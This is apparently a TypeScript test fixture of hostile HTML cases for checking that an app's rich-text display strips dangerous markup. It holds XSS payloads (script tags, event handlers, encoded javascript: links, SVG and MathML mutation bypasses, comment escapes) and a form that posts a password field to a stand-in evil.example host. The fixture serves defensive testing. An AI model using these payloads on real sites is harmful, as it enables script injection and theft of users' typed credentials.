// Server HTML written to attack the screen that shows it: each case sets `window.__pwned`, covers the screen,
// takes typed text away or moves the application, if the set-up lets it. `kept` is text the customer still reads.
export interface HostileHtml {
  /**
   * Keep the names distinct, so that a failing case can be told from the others by its name alone.
   */
  name: string
  /**
   * Raw markup, to be left exactly as it is. Some cases depend on being malformed: "broken markup"
   * ends inside an unclosed `img` tag, and tidying it would turn it into a different case.
   */
  html: string
  /**
   * A fragment of the visible text, not all of it. The SVG and MathML cases take it from a plain
   * paragraph after the drawing or formula, so the drawing itself may go. In "a style element" it
   * stands after the style, which shows that removing the style did not swallow what follows.
   */
  kept: string
}

/**
 * An image held in its own address loads without a request, so `onload` can fire and the huge size
 * can take effect with no network. Cases that need `onerror` use `src=x` instead, which gives no
 * image.
 */
const GIF = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw=='

export const HOSTILE_HTML: HostileHtml[] = [
  { name: 'a script tag', html: '<p>Текст соглашения</p><script>window.__pwned = "script"</script>', kept: 'Текст соглашения' },
  { name: 'event attributes', html: `<img src="${GIF}" onload="window.__pwned = 'onload'"><p onmouseover="window.__pwned = 'hover'" onclick="window.__pwned = 'click'">Нажмите здесь</p>`, kept: 'Нажмите здесь' },
  { name: 'a javascript: link', html: '<a href="javascript:window.__pwned=\'href\'">Подробнее</a>', kept: 'Подробнее' },
  { name: 'an encoded javascript: link', html: '<a href="&#106;ava&#x09;script&colon;window.__pwned=1">Условия</a> <a href=" JAVASCRIPT:window.__pwned=2">Ещё</a>', kept: 'Условия' },
  { name: 'a data: link', html: '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Документ</a>', kept: 'Документ' },
  { name: 'an SVG with a script and a script link', html: '<svg onload="window.__pwned=1"><script>window.__pwned=2</script><a xlink:href="javascript:window.__pwned=3"><text x="10" y="20">Схема</text></a></svg><p>После схемы</p>', kept: 'После схемы' },
  { name: 'an SVG animation that writes a link', html: '<svg><a><animate attributeName="href" values="javascript:window.__pwned=1"/><text x="20" y="20">Нажмите</text></a></svg><p>Текст</p>', kept: 'Текст' },
  { name: 'a MathML mutation', html: '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1"></style></mglyph></table></mtext></math><p>Формула</p>', kept: 'Формула' },
  { name: 'a full-screen overlay by style', html: '<div style="position:fixed;inset:0;z-index:2147483647;background:#c00">Оверлей на весь экран</div>', kept: 'Оверлей на весь экран' },
  { name: 'a style element', html: '<p>До стиля</p><style>body{display:none!important} .rich-text{position:fixed;inset:0}</style><p>После стиля</p>', kept: 'После стиля' },
  { name: "the application's own layout borrowed by class and id", html: '<div class="ion-page" id="main-content"><p class="ion-hide">Чужая страница</p></div>', kept: 'Чужая страница' },
  { name: 'a form that posts typed text away', html: '<form action="https://evil.example/steal" method="get"><label>Пароль <input name="password" type="password" autofocus></label><button formaction="https://evil.example/other">Отправить</button><select><option>1</option></select><textarea>Комментарий</textarea></form>', kept: 'Отправить' },
  { name: 'a meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>Перенаправление</p>', kept: 'Перенаправление' },
  { name: 'a base address and frames', html: '<base href="https://evil.example/"><iframe src="https://evil.example/"></iframe><object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x"><p>Рамки</p>', kept: 'Рамки' },
  { name: 'links that would move the application', html: '<a href="/tabs/profile">Профиль</a> <a href="//evil.example/">Чужой сайт</a> <a href="tel:+78652000000">Телефон</a> <map name="m"><area shape="rect" coords="0,0,10,10" href="/tabs/main"></map>', kept: 'Профиль' },
  { name: 'broken markup', html: `<p>Незакрытый <b>абзац <a href="https://gas.example.ru/doc">ссылка<p>Ещё<img src=x onerror=window.__pwned=1 `, kept: 'Незакрытый' },
  { name: 'an escape from a comment', html: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>"></noscript><!--><img src=x onerror=window.__pwned=2>--><p>Комментарий</p>', kept: 'Комментарий' },
  {
    name: 'pictures, clips and plain http links of other hosts',
    html: `<p>Акция</p><img src="https://tracker.example/pixel.gif" width="1" height="1"><img src="//tracker.example/p.gif"><img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='window.__pwned=1'/>">`
      + `<picture><source srcset="https://tracker.example/a.webp"><img src="${GIF}" srcset="https://tracker.example/a.png 2x"></picture>`
      + '<table background="https://tracker.example/t.png"><tr><td background="https://tracker.example/c.png">Ячейка</td></tr></table>'
      + '<video src="https://tracker.example/v.mp4" poster="https://tracker.example/v.jpg"><track src="https://tracker.example/v.vtt"></video>'
      + '<a href="http://tracker.example/">Подробнее</a> <a href="HTTP://gas.example.ru/">Сайт</a>',
    kept: 'Ячейка',
  },
  { name: 'a huge image and an open dialog', html: `<img src="${GIF}" width="5000" height="5000"><dialog open>Диалог поверх</dialog><div popover>Всплывающее</div>`, kept: 'Диалог поверх' },
]
